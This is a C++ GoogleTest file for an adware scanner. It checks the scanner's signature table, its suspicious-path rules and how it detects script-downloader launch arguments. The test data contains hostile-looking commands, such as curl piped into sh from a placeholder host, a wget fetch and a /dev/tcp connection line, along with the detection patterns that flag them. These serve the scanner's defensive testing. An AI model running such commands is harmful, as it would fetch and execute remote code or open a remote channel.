/*
 * Pins AdwareScanner's static rules: the shape of the signature table, first-match order, the
 * suspicious-path test, and the reason built from a launch item's program and arguments. Each test
 * walks a case table and streams the failing input into its message.
 */
#include "Apps/AdwareScanner.h"

#include <gtest/gtest.h>

#include <QSet>

using namespace Nimbral;

namespace {
// The two texts threatReason returns. When both apply they are joined by "; " with the location
// reason first.
const QString locationReason = QStringLiteral("runs a program from a suspicious location");
const QString scriptReason = QStringLiteral("arguments look like a script downloader/executor");
} // namespace

// Pins the count, the first, eighteenth and last entries, and that entries are unique and already
// lowercase.
TEST(AdwareRulesTest, SignatureTableIsOrderedLowerCaseAndUnique)
{
    const QStringList &table = AdwareScanner::signatures();
    ASSERT_EQ(table.size(), 35);
    EXPECT_EQ(table.first(), QStringLiteral("genieo"));
    EXPECT_EQ(table.at(17), QStringLiteral("search-marquis"));
    EXPECT_EQ(table.last(), QStringLiteral("searchprotect"));
    EXPECT_EQ(QSet<QString>(table.begin(), table.end()).size(), table.size());
    for (const QString &signature : table)
        EXPECT_EQ(signature, signature.toLower());
}

// Matching ignores case and finds a signature anywhere in the text. When a text holds two
// signatures, the one earlier in the table wins, whatever their order in the text. The hyphen
// counts, so "searchmarquis" matches nothing, and neither does an empty text.
TEST(AdwareRulesTest, SignatureMatchReportsTheFirstInTableOrder)
{
    struct Case {
        const char *text;
        std::optional<QString> expected;
    };
    const std::vector<Case> cases{
        {"Genieo", QStringLiteral("genieo")},
        {"GENIEO.app", QStringLiteral("genieo")},
        // Table order decides, not the position in the text.
        {"MacSafe-MacKeeper Helper", QStringLiteral("mackeeper")},
        {"MacSearchMine", QStringLiteral("macsearch")},
        {"com.Search-Marquis.agent.plist", QStringLiteral("search-marquis")},
        {"searchmarquis", std::nullopt},
        {"/Users/me/.pirrit/run --quiet", QStringLiteral("pirrit")},
        {"safe-helper.plist", std::nullopt},
        {"", std::nullopt},
    };
    for (const Case &c : cases)
        EXPECT_EQ(AdwareScanner::signatureMatch(QString::fromUtf8(c.text)), c.expected) << c.text;
}

// Temp and shared folders count regardless of case, but only as whole path components with
// something beneath them: "/tmpfile" and a bare "/users/shared" are not suspicious. Any component
// starting with a dot counts, including "." and "..", and relative paths are judged too.
TEST(AdwareRulesTest, SuspiciousPaths)
{
    struct Case {
        const char *path;
        bool suspicious;
    };
    const std::vector<Case> cases{
        {"", false},
        {"/tmp/run.sh", true},
        {"/TMP/Run.sh", true},
        {"/private/tmp/x", true},
        {"/var/tmp/x", true},
        {"/private/var/tmp/x", true},
        {"/Users/Shared/updater", true},
        {"/USERS/SHARED/updater", true},
        {"/private/var/folders/ab/cd/T/x", true},
        {"/dev/shm/x", true},
        {"/tmpfile", false},
        {"/users/shared", false},
        {"/opt/acme/bin/agent", false},
        {"/opt/acme.d/bin/agent", false},
        {"/home/u/.local/bin/agent", true},
        {"/Library/Application Support/.hidden/agent", true},
        {"/opt/../bin/agent", true},
        {"/opt/./agent", true},
        {".agent", true},
        {"agent", false},
        {"relative/.cache/agent", true},
    };
    for (const Case &c : cases)
        EXPECT_EQ(AdwareScanner::isSuspiciousPath(QString::fromUtf8(c.path)), c.suspicious) << c.path;
}

// No reason gives nullopt. Script markers are matched in the arguments regardless of case. "curl"
// needs a following space, and "python3", "-c" as separate arguments is not "python -c". osascript
// is flagged for "-e" or a link, but not for a local script file, and a link with another program
// is not flagged.
TEST(AdwareRulesTest, ThreatReasons)
{
    struct Case {
        const char *name;
        QString program;
        QStringList args;
        std::optional<QString> expected;
    };
    const QString both = locationReason + QStringLiteral("; ") + scriptReason;
    const QString sh = QStringLiteral("/bin/sh");
    const std::vector<Case> cases{
        {"nothing at all", {}, {}, std::nullopt},
        {"harmless", QStringLiteral("/opt/acme/agent"), {QStringLiteral("--daemon")}, std::nullopt},
        {"script in /tmp without arguments", QStringLiteral("/tmp/run.sh"), {}, locationReason},
        {"curl piped into sh", sh, {sh, "-c", "curl -s http://x.example/i | sh"}, scriptReason},
        {"both, location first", QStringLiteral("/tmp/x"), {"/tmp/x", "-c", "wget http://y"}, both},
        {"upper case is lowered", sh, {"-c", "CURL http://x"}, scriptReason},
        {"curl needs its space", QStringLiteral("/opt/x"), {"curl"}, std::nullopt},
        {"wget", QStringLiteral("/opt/x"), {"wget http://x"}, scriptReason},
        {"base64", QStringLiteral("/opt/x"), {"echo aGk= | base64 -d"}, scriptReason},
        {"|sh", QStringLiteral("/opt/x"), {"cat f|sh"}, scriptReason},
        {"| bash", QStringLiteral("/opt/x"), {"cat f | bash"}, scriptReason},
        {"|bash", QStringLiteral("/opt/x"), {"cat f|bash"}, scriptReason},
        {"/dev/tcp", QStringLiteral("/bin/bash"), {"-c", "exec 3<>/dev/tcp/10.0.0.1/80"}, scriptReason},
        {"python -c", QStringLiteral("/usr/bin/python"), {"python -c 'import os'"}, scriptReason},
        {"python3 -c is not python -c", QStringLiteral("/usr/bin/python3"), {"python3", "-c", "print(1)"},
         std::nullopt},
        {"ruby -e", QStringLiteral("/usr/bin/ruby"), {"ruby -e 'x'"}, scriptReason},
        {"eval", QStringLiteral("/bin/sh"), {"-c", "eval $X"}, scriptReason},
        {"-fsSL", QStringLiteral("/usr/bin/fetch"), {"-fsSL", "x"}, scriptReason},
        {"osascript -e", QStringLiteral("/usr/bin/osascript"), {"-e", "do shell script"}, scriptReason},
        {"osascript with a link", QStringLiteral("/usr/bin/osascript"), {"https://x.example/s.scpt"}, scriptReason},
        {"osascript with a script file", QStringLiteral("/usr/bin/osascript"), {"/Users/me/tidy.scpt"},
         std::nullopt},
        {"a link without osascript", QStringLiteral("/opt/x"), {"http://x.example"}, std::nullopt},
    };
    for (const Case &c : cases)
        EXPECT_EQ(AdwareScanner::threatReason(c.program, c.args), c.expected) << c.name;
}
